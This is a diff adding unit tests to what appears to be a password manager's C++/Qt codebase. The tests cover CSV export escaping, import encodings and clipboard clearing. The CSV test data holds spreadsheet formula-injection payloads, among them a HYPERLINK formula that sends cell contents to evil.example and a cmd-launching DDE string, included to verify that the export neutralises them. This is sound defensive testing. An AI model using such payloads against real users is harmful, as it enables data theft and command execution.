@@ -6,6 +6,7 @@
 #include "platform/clock.h"
 #include "platform/prefsstore.h"
 #include "platform/securestore.h"
+#include "settings/neighbours.h"
 #include "support/awaittask.h"
 
 #include <QJsonDocument>
@@ -62,6 +63,12 @@ private slots:
     void importRacingAPageSaveKeepsBoth();
     void storeEdges();
     void pageListsSortedAndCopiesTheRealPassword();
+    void csvExportKeepsFormulasInert_data();
+    void csvExportKeepsFormulasInert();
+    void importedFileEncodings_data();
+    void importedFileEncodings();
+    void copiedPasswordLeavesTheClipboard_data();
+    void copiedPasswordLeavesTheClipboard();
 };
 
 void DataTransferServiceTest::initTestCase()
@@ -335,6 +342,96 @@ void DataTransferServiceTest::pageListsSortedAndCopiesTheRealPassword()
     awaitTask(state.deleteOneTask(QStringLiteral("Alpha.example")));
     QVERIFY(state.rows().isEmpty());
     QCOMPARE(s.stored(), QJsonObject());
+    platform::Clipboard::setInstance(nullptr);
+}
+
+void DataTransferServiceTest::csvExportKeepsFormulasInert_data()
+{
+    QTest::addColumn<QString>("password");
+    QTest::addColumn<QString>("cell");
+    QTest::addRow("a link formula") << u"=HYPERLINK(\"http://evil.example/?\"&A1,\"Open\")"_s
+                                    << u"\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Open\"\")\""_s;
+    QTest::addRow("a command through plus") << u"+cmd|' /C calc'!A0"_s << u"'+cmd|' /C calc'!A0"_s;
+    QTest::addRow("minus") << u"-2+3"_s << u"'-2+3"_s;
+    QTest::addRow("at") << u"@SUM(1,2)"_s << u"\"'@SUM(1,2)\""_s;
+    QTest::addRow("a leading tab") << u"\t=1"_s << u"'\t=1"_s;
+    QTest::addRow("a leading carriage return") << u"\r=1"_s << u"\"'\r=1\""_s;
+    QTest::addRow("a leading quote of its own") << u"'=1"_s << u"''=1"_s;
+    QTest::addRow("plain text") << u"pa=ss+1"_s << u"pa=ss+1"_s;
+}
+
+void DataTransferServiceTest::csvExportKeepsFormulasInert()
+{
+    QFETCH(QString, password);
+    QFETCH(QString, cell);
+    Store s;
+    awaitTask(s.service.saveCredential(u"=cmd.example"_s, u"@ann"_s, password));
+    const QString csv = awaitTask(s.service.exportPasswordsCsv());
+    // Every cell that would start a formula is written after a quote: the host and the user too.
+    QCOMPARE(csv, u"name,url,username,password,note\r\n'=cmd.example,https://=cmd.example,'@ann,%1,\r\n"_s.arg(cell));
+    // What our own export wrote reads back as it was saved.
+    awaitTask(s.service.deleteAllCredentials());
+    const auto summary = awaitTask(s.service.importPasswords(csv));
+    QCOMPARE(summary.added, 1);
+    const QJsonObject entry = s.stored().value(u"=cmd.example"_s).toObject();
+    QCOMPARE(entry.value(u"username"_s).toString(), u"@ann"_s);
+    QCOMPARE(entry.value(u"password"_s).toString(), password);
+}
+
+void DataTransferServiceTest::importedFileEncodings_data()
+{
+    QTest::addColumn<QByteArray>("bytes");
+    QTest::addRow("UTF-8") << QByteArray("url,username,password\r\nhttps://a.example,j\xc3\xbcrgen,\xe2\x82\xacuro\xc3\x9f\r\n");
+    QTest::addRow("UTF-8 with its mark")
+        << QByteArray("\xef\xbb\xbfurl,username,password\r\nhttps://a.example,j\xc3\xbcrgen,\xe2\x82\xacuro\xc3\x9f\r\n");
+    QTest::addRow("Windows-1252") << QByteArray("url,username,password\r\nhttps://a.example,j\xfcrgen,\x80uro\xdf\r\n");
+}
+
+void DataTransferServiceTest::importedFileEncodings()
+{
+    QFETCH(QByteArray, bytes);
+    Store s;
+    // The file as the import flow picks it up.
+    const settings::PickedImportFile file{u"logins.csv"_s, bytes};
+    const auto summary = awaitTask(s.service.importPasswords(file.asText()));
+    QCOMPARE(summary.added, 1);
+    const QJsonObject entry = s.stored().value(u"a.example"_s).toObject();
+    QCOMPARE(entry.value(u"username"_s).toString(), u"j\u00fcrgen"_s);
+    QCOMPARE(entry.value(u"password"_s).toString(), u"\u20acuro\u00df"_s);
+}
+
+void DataTransferServiceTest::copiedPasswordLeavesTheClipboard_data()
+{
+    QTest::addColumn<qint64>("waitedMs");
+    QTest::addColumn<QString>("copiedSince");
+    QTest::addColumn<QString>("left");
+    QTest::addRow("still on it after the time") << qint64(30000) << QString() << QString();
+    QTest::addRow("before the time") << qint64(29999) << QString() << u"secret-z"_s;
+    QTest::addRow("something else copied since") << qint64(30000) << u"a link"_s << u"a link"_s;
+}
+
+void DataTransferServiceTest::copiedPasswordLeavesTheClipboard()
+{
+    QFETCH(qint64, waitedMs);
+    QFETCH(QString, copiedSince);
+    QFETCH(QString, left);
+    Store s;
+    awaitTask(s.service.saveCredential(u"zeta.example"_s, u"z"_s, u"secret-z"_s));
+    platform::FakeClipboard clipboard;
+    platform::Clipboard::setInstance(&clipboard);
+    accounts::SavedPasswordsPageState state(&s.service);
+    awaitTask(state.reload());
+    state.copyUsername(u"zeta.example"_s);
+    state.copyPassword(u"zeta.example"_s);
+    QCOMPARE(clipboard.text(), u"secret-z"_s);
+    if (!copiedSince.isEmpty())
+        clipboard.setText(copiedSince);
+    s.clock.advance(waitedMs);
+    QCOMPARE(clipboard.text(), left);
+    // A copied user name is not a secret and stays.
+    state.copyUsername(u"zeta.example"_s);
+    s.clock.advance(60000);
+    QCOMPARE(clipboard.text(), u"z"_s);
     platform::Clipboard::setInstance(nullptr);
 }
 
